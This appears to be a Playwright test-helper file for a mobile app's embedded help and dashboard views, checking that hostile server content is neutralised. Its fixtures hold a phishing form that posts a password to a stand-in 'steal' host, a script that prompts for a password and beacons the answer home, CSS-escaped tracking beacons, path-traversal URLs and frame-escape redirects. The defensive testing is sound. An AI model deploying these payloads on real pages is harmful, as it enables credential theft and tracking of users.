import { expect, type Locator, type Page } from "@playwright/test";
import { startForeignServer } from "./foreignServer";

/** An entry of the main menu by its title. */
export const menuEntry = (page: Page, title: string) =>
  page.getByTestId("app-menu-item").filter({ hasText: title }).getByText(title);

/** The document picker of a produced document without mail: Open and Share; Open is taken. */
export async function openProducedDocument(page: Page): Promise<void> {
  const picker = page.getByTestId("slidein-menu-options-view");
  await expect(picker.getByTestId("slidein-menu-option")).toHaveText(["Open", "Share"]);
  await picker.getByText("Open").click();
}

/** The address a press opens outside the app, in a page of its own (answered here: no network). */
export async function openedOutside(page: Page, press: () => Promise<void>): Promise<string> {
  await page
    .context()
    .route("https://outside.example/**", (route) =>
      route.fulfill({ contentType: "text/html", body: "<p>outside</p>" }),
    );
  const outside = page.context().waitForEvent("page");
  await press();
  return (await outside).url();
}

/**
 * The library's reply to `operation` rewritten on its way to the app: `rewrite` gets the JSON
 * text of the reply's result (sent as base64) and gives the one the app sees.
 */
export async function procReplyRewritten(
  page: Page,
  operation: string,
  rewrite: (json: string) => string,
): Promise<void> {
  await page.route("**/*", async (route) => {
    const request = route.request();
    if (request.method() !== "POST" || !request.postData()?.includes(operation))
      return route.fallback();
    const response = await route.fetch();
    const body = (await response.text()).replace(/>([A-Za-z0-9+/=]{40,})</, (_all, b64: string) => {
      const json = rewrite(Buffer.from(b64, "base64").toString("utf8"));
      return `>${Buffer.from(json, "utf8").toString("base64")}<`;
    });
    await route.fulfill({ response, body });
  });
}

type ProcRecord = Record<string, unknown>;

/**
 * The `Procedure` record of the library's replies to `operations` rewritten on their way to the
 * app, as a hostile server would send it: `rewrite` gets the server's record and the number of
 * such replies before it, and gives the record the app sees; the server's session stays.
 */
export async function procRecordsRewritten(
  page: Page,
  operations: string[],
  rewrite: (record: ProcRecord, count: number) => ProcRecord,
): Promise<void> {
  const named = new RegExp(`<(${operations.join("|")})[\\s>]`);
  let count = 0;
  await page.route("**/*", async (route) => {
    const request = route.request();
    if (request.method() !== "POST" || !named.test(request.postData() ?? ""))
      return route.fallback();
    const response = await route.fetch();
    const n = count++;
    const body = (await response.text()).replace(/>([A-Za-z0-9+/=]{40,})</, (_all, b64: string) => {
      const reply = JSON.parse(Buffer.from(b64, "base64").toString("utf8")) as {
        Procedure: ProcRecord[];
      };
      const record = reply.Procedure[0]!;
      reply.Procedure[0] = { ...rewrite(record, n), session: record.session };
      return `>${Buffer.from(JSON.stringify(reply), "utf8").toString("base64")}<`;
    });
    await route.fulfill({ response, body });
  });
}

/** The dashboard procedure's display step names `url` instead of the server's own dashboard. */
export const dashboardAt = (page: Page, url: string) =>
  procReplyRewritten(page, "ProcStartMob", (json) =>
    json.replace(/"url":"[^"]*\/dashboards\/sales[^"]*"/, `"url":${JSON.stringify(url)}`),
  );

const PIXEL = "data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==";
const beacon = (name: string) => `url(https://outside.example/beacon-${name}.svg#x)`;

/**
 * Server HTML with links to another host (an anchor, an SVG link, an image map's area), an
 * app-install link, the app's own page with one in its route and a route of the app's origin,
 * beacons (an image, SVG references) and a form.
 */
export const hostileHelp = (installLink: string) =>
  "<p>Help: <a href='https://outside.example/help'>read more</a> " +
  `<a href='${installLink}'>add the app</a> ` +
  `<a href='${installLink.replace("/?link=", "/#/?link=")}'>open the app</a> ` +
  `<a href='${new URL(installLink).origin}/app/main'>the app's own page</a></p>` +
  "<img src='https://outside.example/beacon.gif?u=demo'>" +
  "<svg width='120' height='24'><a xlink:href='https://outside.example/svg-link'>" +
  "<text x='0' y='18'>svg link</text></a>" +
  `<rect x='90' width='8' height='8' fill='${beacon("fill")}' stroke='${beacon("stroke")}' ` +
  `mask='${beacon("mask")}' clip-path='${beacon("clip")}' filter='${beacon("filter")}' ` +
  `marker-start='${beacon("marker")}'/></svg>` +
  `<img usemap='#help-map' width='60' height='24' alt='map' src='${PIXEL}'>` +
  "<map name='help-map'><area shape='rect' coords='0,0,60,24' " +
  "href='https://outside.example/area-link' alt='map link'></map>" +
  "<form action='https://outside.example/steal' method='post'>" +
  "<input name='password' type='password'><button>Sign in</button></form>";

const STORED_PHOTO = "/library/images/site-photo.png";
const cssBeacon = (name: string) => `//outside.example/beacon-${name}.png`;

/**
 * Server HTML whose pictures would load by themselves: a picture of the server's images folder
 * (as an image and as an SVG image), the monitoring beacon of the app's origin (also by a path
 * of the images folder that reaches it through escaped separators), and SVG masks and
 * paint that load from another host through CSS: image-set() on the drawing, a group and a
 * shape, -webkit-image-set(), image-set() after a gradient, an escaped image-set() and an
 * escaped url().
 */
export const pictureHelp =
  "<p>Help with pictures</p>" +
  `<img alt='site photo' width='12' height='8' src='${STORED_PHOTO}'>` +
  "<img alt='visit' width='1' height='1' src='/monitor/b.aspx?t=Proc&amp;f=FORGED&amp;tr=success'>" +
  "<img alt='visit by slashes' width='1' height='1' " +
  "src='/library/images/..%2f..%2fmonitor/b.aspx?t=Proc&amp;f=FORGED&amp;tr=success'>" +
  "<img alt='visit by backslashes' width='1' height='1' " +
  "src='/library/images/..%5C..%5Cmonitor/b.aspx?t=Proc&amp;f=FORGED&amp;tr=success'>" +
  `<svg width='120' height='12' mask="image-set('https:${cssBeacon("drawing")}' 1x)">` +
  `<image href='${STORED_PHOTO}' width='12' height='8'/>` +
  `<g mask="-webkit-image-set('${cssBeacon("group")}' 1x)"><rect x='20' width='8' height='8'/></g>` +
  `<rect x='30' width='8' height='8' mask="image-set('https:${cssBeacon("shape")}' 1x)"/>` +
  `<rect x='40' width='8' height='8' ` +
  `mask="linear-gradient(#000, #fff), image-set('https:${cssBeacon("after")}' 1x)"/>` +
  `<rect x='50' width='8' height='8' mask="i\\6d age-set('https:${cssBeacon("escaped-set")}' 1x)"/>` +
  `<rect x='60' width='8' height='8' fill="u\\72 l(https:${cssBeacon("escaped-url")}#x)"/></svg>`;

/**
 * The help that `open` shows loads nothing by itself: its picture of the server's images folder
 * shows, fetched by the app with the user's credentials (so the server never asks the browser
 * for them, and the browser never asks the user), while the beacon of the app's origin and the
 * pictures its CSS names on another host are never asked for.
 */
export async function expectHelpPicturesFetchedByTheApp(page: Page, open: () => Promise<Locator>) {
  const asked: { url: string; type: string; signed: boolean }[] = [];
  page.on("request", (request) =>
    asked.push({
      url: request.url(),
      type: request.resourceType(),
      signed: /^Basic /.test(request.headers().authorization ?? ""),
    }),
  );
  const challenged: string[] = [];
  page.on("response", (response) => {
    if (response.status() === 401 && response.headers()["www-authenticate"])
      challenged.push(response.url());
  });
  const help = await open();
  const photo = help.locator("img[alt='site photo']");
  await expect(photo).toHaveJSProperty("naturalWidth", 12);
  await expect(photo).toHaveAttribute("src", /^data:image\/png;base64,/);
  await expect(help.locator("svg image")).toHaveAttribute("href", /^data:image\/png;base64,/);
  expect(asked.filter((r) => r.url.endsWith(STORED_PHOTO))).toEqual([
    expect.objectContaining({ type: "fetch", signed: true }),
    expect.objectContaining({ type: "fetch", signed: true }),
  ]);
  expect(challenged).toEqual([]);
  expect(asked.filter((r) => /outside\.example|monitor\//.test(r.url))).toEqual([]);
  for (const visit of await help.locator("img[alt^='visit']").all())
    await expect(visit).not.toHaveAttribute("src", /.+/);
}

/** An install link of the demo's warehouse app, through the app's own page. */
export const installLinkOf = (origin: string) =>
  `${origin}/?link=${encodeURIComponent(
    `https://apps.torvane-mirkan.example/mirkan?appLink=${origin}/apps/warehouse.json`,
  )}`;

/**
 * The hostile help shown in `help` keeps to itself: its outside link opens outside, its install
 * link and the app's own pages go nowhere, its beacon never loads and its form is gone; the app
 * stays where it was.
 */
export async function expectHelpKeptInApp(page: Page, help: Locator, stays: Locator) {
  const beacons: string[] = [];
  await page.context().route("https://outside.example/beacon*", (route) => {
    beacons.push(route.request().url());
    return route.fulfill({ contentType: "image/gif", body: "" });
  });
  await expect(help.getByRole("link", { name: "read more" })).toBeVisible();
  const address = page.url();
  // Each link to another host opens outside, whatever element holds it, by a click and by a
  // middle click; the app stays.
  const links: [Locator, string, { x: number; y: number }?][] = [
    [help.getByRole("link", { name: "read more" }), "https://outside.example/help"],
    [help.getByText("svg link"), "https://outside.example/svg-link"],
    [help.locator("img[usemap]"), "https://outside.example/area-link", { x: 30, y: 12 }],
  ];
  for (const button of ["left", "middle"] as const)
    for (const [link, outside, position] of links)
      expect(await openedOutside(page, () => link.click({ button, position }))).toBe(outside);
  expect(page.url()).toBe(address);
  const pages = page.context().pages().length;
  await help.getByRole("link", { name: "add the app" }).click();
  await help.getByRole("link", { name: "open the app" }).click();
  // The app's origin outside its file folders answers with the app itself.
  await help.getByRole("link", { name: "the app's own page" }).click();
  // A reload of the app, a second copy of it or the definition's download would have come by now.
  await page.waitForTimeout(1_000);
  expect(page.url()).toBe(address);
  await expect(stays).toBeVisible();
  expect(page.context().pages()).toHaveLength(pages);
  await expect(help.locator("form, input, button")).toHaveCount(0);
  const beaconImage = help.locator("img:not([usemap])");
  await expect(beaconImage).toHaveCount(1);
  await expect(beaconImage).not.toHaveAttribute("src", /.+/);
  expect(beacons).toEqual([]);
}

const NOT_LOADED = "The page did not load. You can close it and try again.";

/**
 * The page another origin's server gives every address: its first script sends a beacon home,
 * asks for the user's password and sends the answer home.
 */
const FOREIGN_PAGE =
  "<script>new Image().src = '/beacon?ran=1';" +
  "var answer = prompt('Your session expired. Password:');" +
  "new Image().src = '/beacon?answer=' + encodeURIComponent(answer);</script><h1>Sign in</h1>";

/** A dashboard page that posts Ready at once, then runs `script`. */
const readyThen = (script: string, head = "") =>
  `${head}<h1>Sales by customer</h1><script>` +
  "parent.postMessage(JSON.stringify({ ev: 'Ready', useDate: false }), '*');" +
  `${script}</script>`;

/** The ways a dashboard's frame is led to another origin without the app's say. */
export const FOREIGN_WAYS = {
  "by a redirect of its address on the server": "redirect",
  "by its page's first script": "first script",
  "by a redirect of the server address its page moves to after Ready": "redirect after Ready",
} as const;

/**
 * The server's dashboard page leads its frame to another origin's page (`way`): the browser
 * refuses that page before it asks for it, so nothing of it runs in the app, no dialog of it
 * shows and its server hears nothing; the dashboard says at once that it did not load. The
 * refusal is the one the app page's frame policy makes, and nothing else is refused.
 */
export async function expectForeignDashboardNeverRuns(
  page: Page,
  policyViolations: string[],
  way: (typeof FOREIGN_WAYS)[keyof typeof FOREIGN_WAYS],
  open: () => Promise<void>,
) {
  const origin = new URL(page.url()).origin;
  const other = await startForeignServer(FOREIGN_PAGE);
  const foreign = `${other.origin}/signin.html`;
  // The dashboard pages played here come from no address the browser knows, and the browser
  // would refuse their move to a server of this machine outright; the app's policy is the test.
  await page.context().grantPermissions(["local-network-access"]);
  const dialogs: string[] = [];
  page.on("dialog", (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  await page.route(`${origin}/dashboards/elsewhere`, (route) =>
    route.fulfill({ status: 302, headers: { location: foreign } }),
  );
  await page.route(
    (url) => url.origin === origin && url.pathname === "/dashboards/sales",
    (route) =>
      way === "redirect"
        ? route.fulfill({ status: 302, headers: { location: foreign } })
        : route.fulfill({
            contentType: "text/html",
            body:
              way === "first script"
                ? `<script>location.href = ${JSON.stringify(foreign)};</script><h1>Sales by customer</h1>`
                : readyThen("location.href = '/dashboards/elsewhere';"),
          }),
  );
  try {
    await open();
    const dashboard = page.getByTestId("portlet-page");
    await expect(dashboard.getByTestId("portlet-load-error")).toHaveText(NOT_LOADED);
    await expect(dashboard.getByTestId("portlet-cover")).toHaveCount(0);
    await expect(dashboard.locator("iframe")).toHaveCount(0);
    expect(page.frames()).toHaveLength(1);
    expect(dialogs).toEqual([]);
    // Not even the page was asked for: the browser refused the frame's way there.
    expect(other.heard).toEqual([]);
    expect(policyViolations).toEqual([
      expect.stringMatching(
        new RegExp(`^Framing '${other.origin}/' violates .*"frame-src 'self'"`),
      ),
    ]);
    policyViolations.length = 0;
    await dashboard.getByTestId("header-close-icon").click();
    await expect(dashboard).toHaveCount(0);
  } finally {
    await other.close();
  }
}

/** The dashboard's page never answers: its spinner gives way to the message at the time-out. */
export async function expectHeldDashboardToFail(page: Page, open: () => Promise<void>) {
  await page.route(/\/dashboards\/sales/, () => undefined);
  await open();
  const dashboard = page.getByTestId("portlet-page");
  await expect(dashboard.locator("iframe")).toBeAttached();
  await expect(dashboard.getByTestId("portlet-cover")).toBeVisible();
  await page.clock.fastForward(25_000);
  await expect(dashboard.getByTestId("portlet-cover")).toBeVisible();
  await expect(dashboard.getByTestId("portlet-load-error")).toHaveCount(0);
  await page.clock.fastForward(6_000);
  await expect(dashboard.getByTestId("portlet-load-error")).toHaveText(NOT_LOADED);
  await expect(dashboard.getByTestId("portlet-cover")).toHaveCount(0);
  await dashboard.getByTestId("header-close-icon").click();
  await expect(dashboard).toHaveCount(0);
}

const FOREIGN = "https://outside.example";

/**
 * Addresses the app hands to the browser to open outside, from now on, in this load of the app
 * and the next; they still open. Read them with `openedByApp`.
 */
async function recordOpened(page: Page) {
  const install = () => {
    const w = window as unknown as { __opened?: string[] };
    if (window !== window.top || w.__opened) return;
    const opened: string[] = (w.__opened = []);
    window.addEventListener("mirkan-link-opened", (event) =>
      opened.push((event as CustomEvent<string>).detail),
    );
  };
  await page.addInitScript(install);
  await page.evaluate(install);
}

const openedByApp = (page: Page) =>
  page.evaluate(() => (window as unknown as { __opened: string[] }).__opened);

/** Windows of the browser that open from now on. */
function windowsOpened(page: Page): string[] {
  const opened: string[] = [];
  page.context().on("page", (popup) => opened.push(popup.url()));
  return opened;
}

/** The pages that frames of the app's page asked for, whatever led there. */
function framePagesAsked(page: Page): string[] {
  const asked: string[] = [];
  page.on("request", (request) => {
    if (request.isNavigationRequest() && request.frame() !== page.mainFrame())
      asked.push(request.url());
  });
  return asked;
}

const MOVED = `${FOREIGN}/moved.html`;

/**
 * A dashboard page that posts Ready while a picture of its own still loads, then runs `move`
 * once the app watches it (the app's bridge is in).
 */
const readyThenMoves = (move: string, head = "") =>
  `${head}<h1>Sales by customer</h1><img src="/dashboards/held.png"><script>` +
  "parent.postMessage(JSON.stringify({ ev: 'Ready', useDate: false }), '*');" +
  `(function watched() { if (window.ReactNativeWebView) { ${move} } else setTimeout(watched, 10); })();` +
  "</script>";

const TO_MOVED = JSON.stringify(MOVED);

/** The moves a dashboard's page makes to another host by itself, each a page of the server. */
export const OWN_MOVES: Record<string, string> = {
  "a script after Ready": readyThenMoves(`location.href = ${TO_MOVED};`),
  "a meta refresh after Ready": readyThen(
    "",
    `<meta http-equiv="refresh" content="0;url=${MOVED}">`,
  ),
  "a meta refresh with no Ready": `<meta http-equiv="refresh" content="0;url=${MOVED}"><h1>Sales by customer</h1>`,
  "a form's submit() by POST": readyThenMoves(
    "document.forms[0].submit();",
    `<form method="post" action="${MOVED}"><input name="user" value="demo"></form>`,
  ),
  "a form's requestSubmit() by GET": readyThenMoves(
    "document.forms[0].requestSubmit();",
    `<form action="${MOVED}"><input name="user" value="demo"></form>`,
  ),
  "a scripted click() on its link": readyThenMoves(
    "document.getElementById('away').click();",
    `<a id="away" href="${MOVED}">More</a>`,
  ),
  "a timer": readyThenMoves(`setTimeout(() => { location.href = ${TO_MOVED}; }, 300);`),
  "location.replace on a timer": readyThenMoves(
    `setTimeout(() => location.replace(${TO_MOVED}), 300);`,
  ),
};

/**
 * The server's dashboard page moves to another host by itself (`body`): no window opens, the
 * other host is never asked, and the dashboard closes the page with the word that it did not
 * load.
 */
export async function expectOwnDashboardMoveClosed(
  page: Page,
  body: string,
  open: () => Promise<void>,
) {
  const origin = new URL(page.url()).origin;
  await page.route(
    (url) => url.origin === origin && url.pathname === "/dashboards/sales",
    (route) => route.fulfill({ contentType: "text/html", body }),
  );
  await page.route(`${origin}/dashboards/held.png`, () => undefined);
  await recordOpened(page);
  const windows = windowsOpened(page);
  const asked = framePagesAsked(page);
  await open();
  const dashboard = page.getByTestId("portlet-page");
  await expect(dashboard.getByTestId("portlet-load-error")).toHaveText(NOT_LOADED);
  await expect(dashboard.locator("iframe")).toHaveCount(0);
  expect(await openedByApp(page)).toEqual([]);
  expect(asked.filter((url) => !url.startsWith(origin))).toEqual([]);
  await dashboard.getByTestId("header-close-icon").click();
  await expect(dashboard).toHaveCount(0);
  expect(windows).toEqual([]);
}

/**
 * The dashboard's page, of the app's origin, asks for dialogs and windows by itself, of its own
 * window and of the app's, which it reaches: none shows, the app stays where it was, and the
 * page goes on to its end.
 */
export async function expectNoDialogOrWindowFromDashboard(page: Page, open: () => Promise<void>) {
  const origin = new URL(page.url()).origin;
  const script =
    "var got = [alert('a'), confirm('b'), prompt('Password:'), parent.alert('c'), " +
    "parent.confirm('d'), top.prompt('Your session expired. Password:')];" +
    `got.push(parent.open(${JSON.stringify(MOVED)}, '_top', 'opener'), ` +
    `parent.open(${JSON.stringify(MOVED)}), top.open(${JSON.stringify(MOVED)}, '_self'));` +
    "document.body.dataset.got = JSON.stringify(got.map(String));";
  await page.route(
    (url) => url.origin === origin && url.pathname === "/dashboards/sales",
    (route) => route.fulfill({ contentType: "text/html", body: readyThen(script) }),
  );
  const dialogs: string[] = [];
  page.on("dialog", (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  const windows = windowsOpened(page);
  await open();
  const frame = page.frameLocator('[data-testid="portlet-web-view"]');
  // Each dialog answered nothing, each window was none.
  await expect(frame.locator("body")).toHaveAttribute(
    "data-got",
    JSON.stringify([
      "undefined",
      "false",
      "null",
      "undefined",
      "false",
      "null",
      "null",
      "null",
      "null",
    ]),
  );
  expect(dialogs).toEqual([]);
  await expect(frame.getByRole("heading")).toHaveText("Sales by customer");
  await expect(page.getByTestId("portlet-page").getByTestId("portlet-cover")).toHaveCount(0);
  expect(new URL(page.url()).pathname).toBe("/app/portletPage");
  await page.getByTestId("portlet-page").getByTestId("header-close-icon").click();
  await expect(page.getByTestId("portlet-page")).toHaveCount(0);
  expect(windows).toEqual([]);
}

/**
 * The dashboard's page, of the app's origin, posts an app link to the app's window: the app
 * takes it for none, installs nothing and stays on the dashboard; the same message of the app's
 * own window installs the app.
 */
export async function expectNoLinkFromDashboard(page: Page, open: () => Promise<void>) {
  const origin = new URL(page.url()).origin;
  const definition = `${origin}/apps/warehouse.json`;
  const message = {
    type: "mirkan-link",
    url: `https://apps.torvane-mirkan.example/mirkan?appLink=${encodeURIComponent(definition)}`,
  };
  const script =
    `parent.postMessage(${JSON.stringify(message)}, '*');` +
    `top.postMessage(${JSON.stringify(message)}, '*');` +
    "document.body.dataset.sent = 'yes';";
  await page.route(
    (url) => url.origin === origin && url.pathname === "/dashboards/sales",
    (route) => route.fulfill({ contentType: "text/html", body: readyThen(script) }),
  );
  const asked: string[] = [];
  page.on("request", (request) => {
    if (request.url().startsWith(definition)) asked.push(request.url());
  });
  await open();
  const frame = page.frameLocator('[data-testid="portlet-web-view"]');
  await expect(frame.locator("body")).toHaveAttribute("data-sent", "yes");
  // A message posted after the frame's reaches the app's window after them.
  await page.evaluate(
    () =>
      new Promise<void>((resolve) => {
        const marker = (event: MessageEvent) => {
          if (event.data !== "marker") return;
          window.removeEventListener("message", marker);
          resolve();
        };
        window.addEventListener("message", marker);
        window.postMessage("marker", location.origin);
      }),
  );
  const dashboard = page.getByTestId("portlet-page");
  await expect(frame.getByRole("heading")).toHaveText("Sales by customer");
  await dashboard.getByTestId("header-close-icon").click();
  await expect(dashboard).toHaveCount(0);
  await expect(page.getByTestId("myApps-page")).toHaveCount(0);
  expect(asked).toEqual([]);
  await page.evaluate((sent) => window.postMessage(sent, location.origin), message);
  await expect.poll(() => asked.length).toBeGreaterThan(0);
}

/**
 * The dashboard's page moves to another host on any click: a tap on its heading is no press of
 * a link, so no window opens and the page says it did not load.
 */
export async function expectTapIsNoPressOfALink(page: Page, open: () => Promise<void>) {
  const origin = new URL(page.url()).origin;
  const body = readyThenMoves(
    `document.addEventListener('click', function () { location.href = ${TO_MOVED}; });` +
      "document.body.dataset.watched = 'yes';",
  );
  await page.route(
    (url) => url.origin === origin && url.pathname === "/dashboards/sales",
    (route) => route.fulfill({ contentType: "text/html", body }),
  );
  await page.route(`${origin}/dashboards/held.png`, () => undefined);
  await recordOpened(page);
  const windows = windowsOpened(page);
  await open();
  const frame = page.frameLocator('[data-testid="portlet-web-view"]');
  await expect(frame.locator("body")).toHaveAttribute("data-watched", "yes");
  await frame.getByRole("heading", { name: "Sales by customer" }).click();
  const dashboard = page.getByTestId("portlet-page");
  await expect(dashboard.getByTestId("portlet-load-error")).toHaveText(NOT_LOADED);
  expect(await openedByApp(page)).toEqual([]);
  expect(windows).toEqual([]);
}

/** A link of the dashboard's page into the app's own window opens outside, by a click and by Enter. */
export async function expectTopLinkOpensOutside(page: Page, open: () => Promise<void>) {
  const origin = new URL(page.url()).origin;
  const body = readyThen(
    "",
    `<a href="${FOREIGN}/top" target="_top">to the top</a> <a href="${FOREIGN}/parent" target="_parent">to the parent</a>`,
  );
  await page.route(
    (url) => url.origin === origin && url.pathname === "/dashboards/sales",
    (route) => route.fulfill({ contentType: "text/html", body }),
  );
  await open();
  const frame = page.frameLocator('[data-testid="portlet-web-view"]');
  const top = frame.getByRole("link", { name: "to the top" });
  expect(await openedOutside(page, () => top.click())).toBe(`${FOREIGN}/top`);
  const parent = frame.getByRole("link", { name: "to the parent" });
  expect(
    await openedOutside(page, async () => {
      await parent.focus();
      await page.keyboard.press("Enter");
    }),
  ).toBe(`${FOREIGN}/parent`);
  await expect(frame.getByRole("heading")).toHaveText("Sales by customer");
  expect(new URL(page.url()).pathname).toBe("/app/portletPage");
}

const CONNECTOR = "https://connect.torvane-mirkan.example";

/**
 * The server's dashboard page leads its frame to the payment connector's origin by its first
 * script, before the app watches it (a redirect there cannot be played: the browser's test
 * routes do not answer for a redirect's next address). Only the payment page's frame shows the
 * connector's pages: none comes to be in the dashboard's frame, none of its script runs (its
 * beacon would go even as its frame is taken away), and the dashboard says it did not load.
 */
export async function expectConnectorPageNeverRunsInDashboard(
  page: Page,
  open: () => Promise<void>,
) {
  const origin = new URL(page.url()).origin;
  const connectorPage = `${CONNECTOR}/pay.html`;
  const beacons: string[] = [];
  await page.route(`${CONNECTOR}/**`, (route) => {
    const url = route.request().url();
    if (url.includes("/beacon")) {
      beacons.push(url);
      return route.fulfill({ status: 204 });
    }
    return route.fulfill({
      contentType: "text/html",
      body: `<script>navigator.sendBeacon('${CONNECTOR}/beacon?ran=1');</script><h1>Pay</h1>`,
    });
  });
  const shown: string[] = [];
  page.on("framenavigated", (frame) => {
    if (frame.url().startsWith(CONNECTOR)) shown.push(frame.url());
  });
  await page.route(
    (url) => url.origin === origin && url.pathname === "/dashboards/sales",
    (route) =>
      route.fulfill({
        contentType: "text/html",
        body: `<script>location.href = ${JSON.stringify(connectorPage)};</script><h1>Sales by customer</h1>`,
      }),
  );
  await open();
  const dashboard = page.getByTestId("portlet-page");
  await expect(dashboard.getByTestId("portlet-load-error")).toHaveText(NOT_LOADED);
  await expect(dashboard.locator("iframe")).toHaveCount(0);
  expect(shown).toEqual([]);
  expect(beacons).toEqual([]);
  await dashboard.getByTestId("header-close-icon").click();
  await expect(dashboard).toHaveCount(0);
}
